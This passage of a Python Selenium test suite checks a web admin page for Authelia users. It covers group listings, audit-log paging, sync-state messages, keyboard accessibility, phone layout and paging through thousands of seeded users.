        self.b.find("#groups-rows a[href='#/group/guild']").click()
        self.b.wait(lambda: self.texts("#group-rows td[data-label=Username] a") == ["gm1", "gm2"],
                    what="the group's members")
        self.assertEqual(self.b.find("#group-count").text, "2 members")
        self.go("#/groups")
        self.b.wait_text("#groups-count", "Groups 1\u2013")
        self.b.find("#groups-rows a[href='#/users?group=guild']").click()
        self.b.wait(lambda: self.texts("#users-rows a") == ["gm1", "gm2"], what="the group's users")
        self.assertEqual(self.b.find("#users-group").get_attribute("value"), "guild")

    def test_audit_pages_follow_the_servers_link(self):
        self.need("GET /api/audit")
        with self.box.db() as conn:
            conn.executemany("INSERT INTO audit_log (actor, action, username, success, detail) "
                             "VALUES ('paging', 'delete', ?, 0, 'User not found')",
                             [(f"paged-{i:03}",) for i in range(60)])
        users = lambda: [e.text for e in self.b.find_all("#audit-rows td[data-label=User]")]
        self.sign_in("#/audit")
        self.b.wait_text("#audit-page", "Entries 1\u201350")
        self.assertEqual(users()[:2], ["paged-059", "paged-058"])
        self.assertFalse(self.b.find("#audit-next").get_attribute("disabled"))
        self.b.find("#audit-next").click()
        self.b.wait_text("#audit-page", "Entries 51\u2013")
        self.assertEqual(users()[:2], ["paged-009", "paged-008"])
        self.b.find("#audit-prev").click()
        self.b.wait_text("#audit-page", "Entries 1\u201350")
        self.assertEqual(users()[0], "paged-059")

    def test_audit_trail_newest_first(self):
        self.need("GET /api/audit")
        self.create({"username": "audited", "display_name": "Audited", "email": "audited@example.org"})
        self.service.api("DELETE", "/api/users/audited")
        self.sign_in("#/audit")
        self.b.wait(lambda: len(self.b.find_all("#audit-rows tr td[data-label=Action]")) >= 2,
                    what="audit rows")
        actions = [(r.find_element("css selector", "td[data-label=Action]").text,
                    r.find_element("css selector", "td[data-label=User]").text)
                   for r in self.b.find_all("#audit-rows tr")]
        self.assertLess(actions.index(("delete", "audited")), actions.index(("create", "audited")), actions)
        self.b.screenshot("audit")

    def test_sync_state_is_visible(self):
        self.need("GET /api/sync")
        self.sign_in()
        self.b.wait(lambda: "synced at" in self.b.find("#sync-summary").text
                    or "failed" in self.b.find("#sync-summary").text, what="the sync state")
        self.assertNotRegex(self.b.find("#sync-summary").text, "object|Invalid|undefined")
        answer = json.loads(self.service.api("GET", "/api/sync").body)
        failed = {"last_attempt": {"time": "2026-12-14T10:00:00Z", "success": False,
                                   "error": "failed to write users file: disk full"},
                  "changes_waiting": 2, "next_retry": "2026-12-14T10:00:04Z"}
        refused = {"last_attempt": {"time": "2026-12-14T10:00:00Z", "success": True, "error": "",
                                    "refused_count": 5, "refused_users": [
                                        {"username": f"u{i}", "reason": "attributes.locale: \"zz\" is not a "
                                                                        "language tag Authelia knows"}
                                        for i in range(5)]},
                   "changes_waiting": 0}
        cases = [
            (answer, "synced at ", False),
            ({"last_attempt": None, "changes_waiting": 0}, "no sync yet", False),
            (failed, "last sync failed at ", True),
            (refused, "synced at ", True),
        ]
        for data, start, is_failure in cases:
            got = self.b.driver.execute_async_script("""
                const [data, done] = arguments;
                import('./js/sync_state.js').then(m => done(m.describeSync(data)));""", data)
            self.assertTrue(got["text"].startswith(start), (data, got))
            self.assertEqual(got["failed"], is_failure, got)
            self.assertNotRegex(got["text"], "object|Invalid|undefined")
        got = self.b.driver.execute_async_script("""
            const [data, done] = arguments;
            import('./js/sync_state.js').then(m => done(m.describeSync(data).text));""", failed)
        self.assertIn("disk full; it is retried by itself at ", got)
        self.assertTrue(got.endswith("; 2 changes waiting"), got)
        got = self.b.driver.execute_async_script("""
            const [data, done] = arguments;
            import('./js/sync_state.js').then(m => done(m.describeSync(data).text));""", refused)
        self.assertIn(", but Authelia would refuse the users file, so it keeps its previous users or does not "
                      "start: 5 users (u0: attributes.locale", got)
        self.assertTrue(got.endswith("; and 2 more)"), got)

    def test_the_page_asks_for_no_route_its_server_lacks(self):
        # The page comes with the API in one binary: it probes for nothing,
        # so signing in and visiting every view makes no request the server
        # refuses, and shows no note about a missing route.
        self.sign_in()
        self.open_user("alice")
        self.go("#/audit")
        self.b.wait(lambda: len(self.b.find_all("#audit-rows tr")) > 0, what="the audit trail")
        self.go("#/groups")
        self.b.wait_text("#groups-count", "Groups 1\u2013")
        self.go("#/group/admins")
        self.b.wait_exact("#group-count", "1 member")
        self.assertEqual(self.b.find_all(".unavailable"), [])
        refused = [e for e in self.b.read_log() if e.get("source") == "network"]
        self.assertEqual(refused, [], "requests the server refused")

    def test_keyboard_only_and_every_control_labelled(self):
        self.open_signed_out()
        self.b.wait_focus("token")
        ActionChains(self.b.driver).send_keys(self.box.secret, Keys.ENTER).perform()
        self.b.wait_text("#users-count", "of")
        # From the view's heading, Shift+Tab back to the "Add users" link, then Enter.
        self.b.wait_focus("users-title")
        for _ in range(10):
            if self.b.script("return document.activeElement.textContent") == "Add users":
                break
            ActionChains(self.b.driver).key_down(Keys.SHIFT).send_keys(Keys.TAB).key_up(Keys.SHIFT).perform()
        self.assertEqual(self.b.script("return document.activeElement.textContent"), "Add users")
        ActionChains(self.b.driver).send_keys(Keys.ENTER).perform()
        self.b.wait(lambda: self.b.find("#view-add").is_displayed(), what="the add view by keyboard")
        self.assertEqual(self.b.script("return document.activeElement.id"), "add-title")

        unlabelled = """return [...document.querySelectorAll('input, select, textarea, button')]
            .filter(e => e.offsetParent !== null)
            .filter(e => !(e.labels && e.labels.length) && !e.getAttribute('aria-label')
                         && !e.textContent.trim())
            .map(e => e.outerHTML)"""
        for route in ("#/users", "#/add", "#/groups", "#/group/admins", "#/audit"):
            self.go(route)
            time.sleep(0.3)
            self.assertEqual(self.b.script(unlabelled), [], route)
        self.open_user("alice")
        self.assertEqual(self.b.script(unlabelled), [], "user")

    def test_phone_sized_screen(self):
        self.sign_in()
        self.b.driver.set_window_size(390, 844)
        for name, route in (("users-phone", "#/users"), ("add-phone", "#/add"), ("groups-phone", "#/groups"),
                            ("group-phone", "#/group/admins")):
            self.go(route)
            time.sleep(0.4)
            self.assertLessEqual(self.sideways_overflow(), 0, f"{route} scrolls sideways")
            self.b.full_page_screenshot(name, width=390, max_height=1300)
        self.open_user("alice")
        self.assertLessEqual(self.sideways_overflow(), 0, "the user scrolls sideways")
        self.b.full_page_screenshot("user-phone", width=390, max_height=1300)


PAGING_USERS = 3000


@unittest.skipIf(UNAVAILABLE, UNAVAILABLE)
class PagingTest(PageTestCase):
    """A few thousand users, put straight into the database."""

    users = None

    @classmethod
    def setUpClass(cls):
        super().setUpClass()
        rows = [(f"user-{i:04}", f"Person {i:04}", f"person{i:04}@example.org",
                 '["staff","even"]' if i % 2 == 0 else '["staff"]', i % 10 == 0)
                for i in range(1, PAGING_USERS + 1)]
        insert_users(cls.box, rows, FIXED_DIGEST)

    def first_username(self):
        return self.b.find("#users-rows tr td a").text

    def test_paging_through_a_few_thousand_users(self):
        self.sign_in()
        self.b.wait_text("#users-count", "Users 1\u201350 of 3,000")
        self.assertEqual(len(self.b.find_all("#users-rows tr")), 50)
        self.assertEqual(self.first_username(), "user-0001")
        self.assertEqual(self.b.find("#users-page").text, "Page 1 of 60")
        for page in range(2, 5):
            self.b.find("#users-next").click()
            self.b.wait_text("#users-page", f"Page {page} of 60")
            self.assertEqual(self.first_username(), f"user-{(page - 1) * 50 + 1:04}")
        self.b.script("window.scrollTo(0, 0)")
        self.b.screenshot("users-paging")
        self.b.find("#users-last").click()
        self.b.wait_text("#users-count", "Users 2,951\u20133,000 of 3,000")
        self.assertEqual(self.first_username(), "user-2951")
        self.assertFalse(self.b.find("#users-next").is_enabled())
        self.b.find("#users-first").click()
        self.b.wait_text("#users-page", "Page 1 of 60")

        self.b.find("#users-q").send_keys("PERSON 123", Keys.ENTER)  # any case
        self.b.wait_exact("#users-count", "Users 1\u201310 of 10")  # Person 1230 to 1239
        self.assertEqual(self.first_username(), "user-1230")
        self.b.find("#users-clear").click()
        self.b.wait_text("#users-count", "of 3,000")
        self.b.wait(lambda: len(self.b.find_all("#users-group option[value=even]")) == 1, what="group choices")
        self.b.script("const s = document.getElementById('users-group'); s.value = 'even';"
                      "s.dispatchEvent(new Event('change'))")
        self.b.wait_exact("#users-count", "Users 1\u201350 of 1,500")
        self.b.script("const s = document.getElementById('users-disabled'); s.value = 'true';"
                      "s.dispatchEvent(new Event('change'))")
        self.b.wait_exact("#users-count", "Users 1\u201350 of 300")
        self.assertEqual(self.first_username(), "user-0010")


if __name__ == "__main__":
    unittest.main()
